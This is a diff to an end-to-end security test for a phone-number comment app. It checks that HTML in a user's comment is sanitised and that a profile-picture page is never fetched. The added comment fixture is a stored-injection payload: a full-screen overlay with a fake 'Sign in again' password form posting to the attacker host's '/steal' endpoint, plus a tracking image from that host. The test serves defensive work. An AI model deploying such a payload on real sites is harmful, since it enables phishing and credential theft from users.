@@ -21,10 +21,16 @@ async function markOnAppOrigin(page: Page): Promise<string | null> {
   return page.evaluate((mark) => localStorage.getItem(mark), FOREIGN_MARK);
 }
 
-test('a page given as a profile picture is never fetched, and opening its local address runs nothing', async ({ backend, phone }) => {
+test('a page given as a profile picture is never fetched, the writer\'s comment neither covers the profile nor fetches from his host, and opening the local address runs nothing', async ({ backend, phone }) => {
   const mallory = await seedUser(backend, { email: 'mallory@example.com', password: 'mallory-1', displayName: 'Mallory', photoURL: `${host.url}/profile.html` });
   const tree = backend.services.tree;
-  await tree.adminSet(`phone-numbers/${NUMBER}/comments/${mallory.uid}`, { comment: 'Missed call? Call me back.', UID: mallory.uid, timestamp: Date.now() - 60_000 });
+  // A cover over the whole screen asking for the password, a picture from his host, and a link to the kept page.
+  const comment =
+    'Missed call? <b>Call me back.</b>' +
+    `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="${host.url}/steal" method="post">` +
+    `<input type="password" name="password"><button>Sign in again</button></form></div>` +
+    `<img src="${host.url}/track.png"> <a href="/local/profile.html">My photos</a>`;
+  await tree.adminSet(`phone-numbers/${NUMBER}/comments/${mallory.uid}`, { comment, UID: mallory.uid, timestamp: Date.now() - 60_000 });
   await tree.adminSet(`users/${mallory.uid}/comments/${NUMBER}`, { number: Number(NUMBER) });
   const victim = await seedUser(backend, { email: 'victim@example.com', password: 'victim-pass-1', displayName: 'Vic' });
 
@@ -37,9 +43,15 @@ test('a page given as a profile picture is never fetched, and opening its local 
   await card.locator('.numbers-comments__author').click();
   await expect(page).toHaveURL(/#\/app\/comments\//);
   await expect(page.locator('.numbers-profile__name')).toHaveText('Mallory');
+  const shown = page.locator('.numbers-profile__comment');
+  await expect(shown).toHaveText('Missed call? Call me back.Sign in again My photos');
+  await expect(shown.locator('b')).toHaveText('Call me back.');
+  await expect(shown.locator('div, form, input, button, img, a')).toHaveCount(0);
+  // Nothing lies over the profile: its name still takes a tap.
+  await page.locator('.numbers-profile__name').click({ trial: true, timeout: 5000 });
   expect(host.requests).toEqual([]);
 
-  // A link to the local address, from a comment or a mail, is followed.
+  // A link to the local address, from a mail, is followed.
   const answer = await page.goto('/local/profile.html');
   expect(answer?.status()).toBe(404);
   expect(answer?.headers()['content-type']).not.toContain('html');
